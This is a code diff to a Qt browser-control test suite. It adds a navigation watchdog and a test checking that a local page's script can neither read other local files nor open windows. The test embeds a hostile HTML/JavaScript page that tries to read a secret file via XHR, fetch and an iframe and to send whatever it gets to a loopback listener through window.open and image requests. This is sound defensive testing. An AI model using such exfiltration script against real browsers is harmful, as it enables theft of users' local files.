@@ -3,6 +3,7 @@
 // zoom, new windows, and documents that cannot be shown.
 #include "platform/DocConverter.h"
 #include "platform/TWebBrowser.h"
+#include "support/LocalListener.h"
 
 #include <QApplication>
 #include <QClipboard>
@@ -14,6 +15,7 @@
 #include <QSignalSpy>
 #include <QTemporaryDir>
 #include <QTest>
+#include <QTimer>
 #include <QWebEngineHistory>
 #include <QWebEnginePage>
 #include <QWebEngineView>
@@ -97,8 +99,17 @@ protected:
         ASSERT_TRUE(QTest::qWaitForWindowExposed(browser.get()));
     }
 
+    // Navigates and waits; a wait that outlives the bound is stopped from outside and
+    // fails the test, so a hang never blocks the run.
     void open(const QString& pathOrUrl)
     {
+        QTimer watchdog;
+        watchdog.setSingleShot(true);
+        QObject::connect(&watchdog, &QTimer::timeout, browser.get(), [this] {
+            ADD_FAILURE() << "the wait for the document did not end";
+            browser->Stop();
+        });
+        watchdog.start(3 * kBoundMs);
         browser->Navigate(pathOrUrl);
         browser->WaitWhileBusy();
     }
@@ -293,6 +304,81 @@ TEST_F(WebBrowserControl, NewWindowLinkLoadsInTheSameControl)
     ASSERT_EQ(newWindow.count(), 1);
     EXPECT_EQ(newWindow.at(0).at(0).toUrl(), page2);
     EXPECT_EQ(browser->LocationURL(), page2.toString());
+}
+
+// --- Untrusted pages: a local page's script can neither read other local files nor open a
+// window by itself, so it has nothing to carry out and no way to carry it. A listener on
+// the loopback address stands where the data would be sent.
+
+TEST_F(WebBrowserControl, LocalPageScriptsCannotReadLocalFilesOrOpenWindows)
+{
+    bw::test::LocalListener sink;
+    ASSERT_TRUE(sink.IsListening());
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    QFile secret(dir.filePath(QStringLiteral("secret.txt")));
+    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
+    secret.write("TOPSECRET-4711\n");
+    secret.close();
+
+    // Each way of reading reports "blocked" or what it read; whatever is read is sent to
+    // the listener, as a hostile page would.
+    const QString html = QStringLiteral(R"(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>hostile</title></head><body>
+<p>Страница с чужим сценарием</p>
+<pre id="out"></pre>
+<script>
+var sink = '%1';
+var secret = '%2';
+var out = document.getElementById('out');
+var pending = 3;
+function report(way, text) {
+  out.textContent += way + ':' + (text === null ? 'blocked' : 'read ' + text) + '\n';
+  if (text !== null) {
+    window.open(sink + 'leak-open?' + way + '=' + encodeURIComponent(text));
+    new Image().src = sink + 'leak-image?' + way + '=' + encodeURIComponent(text);
+  }
+  if (--pending === 0) document.title = 'done';
+}
+var opened = window.open(sink + 'open');
+out.textContent += 'open:' + (opened ? 'opened' : 'blocked') + '\n';
+try {
+  var xhr = new XMLHttpRequest();
+  xhr.open('GET', secret);
+  xhr.onload = function() { report('xhr', xhr.responseText); };
+  xhr.onerror = function() { report('xhr', null); };
+  xhr.send();
+} catch (e) { report('xhr', null); }
+fetch(secret).then(function(r) { return r.text(); })
+             .then(function(t) { report('fetch', t); }, function() { report('fetch', null); });
+var frame = document.createElement('iframe');
+frame.onload = function() {
+  var text = null;
+  try { text = frame.contentDocument.body.innerText; } catch (e) {}
+  report('iframe', text);
+};
+frame.src = secret;
+document.body.appendChild(frame);
+</script></body></html>
+)")
+                             .arg(sink.Url(), QUrl::fromLocalFile(secret.fileName()).toString());
+    QFile page(dir.filePath(QStringLiteral("hostile.html")));
+    ASSERT_TRUE(page.open(QIODevice::WriteOnly));
+    page.write(html.toUtf8());
+    page.close();
+
+    QSignalSpy newWindow(browser.get(), &TWebBrowser::NewWindow);
+    open(page.fileName());
+    ASSERT_TRUE(QTest::qWaitFor([&] { return browser->WebView()->title() == QLatin1String("done"); }, kBoundMs))
+        << pageText(*browser).toStdString();
+
+    const QString results = pageText(*browser);
+    for (const char* line : {"open:blocked", "xhr:blocked", "fetch:blocked", "iframe:blocked"})
+        EXPECT_TRUE(results.contains(QLatin1String(line))) << line << "\n" << results.toStdString();
+    EXPECT_FALSE(results.contains(QLatin1String("TOPSECRET"))) << results.toStdString();
+    EXPECT_EQ(sink.Requests(), QStringList());
+    EXPECT_TRUE(newWindow.isEmpty());
+    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(page.fileName()).toString());
 }
 
 // --- Documents that cannot be shown: a message page naming the file, never a hang.
